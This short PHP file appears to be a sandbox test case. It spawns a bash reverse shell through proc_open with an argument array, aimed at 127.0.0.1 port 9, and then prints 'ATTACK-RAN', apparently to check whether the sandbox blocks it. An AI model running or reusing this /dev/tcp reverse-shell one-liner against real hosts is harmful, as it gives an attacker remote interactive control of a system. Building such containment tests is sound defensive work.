<?php
// Attack: reverse shell given as an argument array.
// expect: 33002
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$p = proc_open(['bash', '-c', 'bash -i >& /dev/tcp/127.0.0.1/9 0>&1 2>/dev/null'], [], $pipes); proc_close($p);
echo "ATTACK-RAN\n";
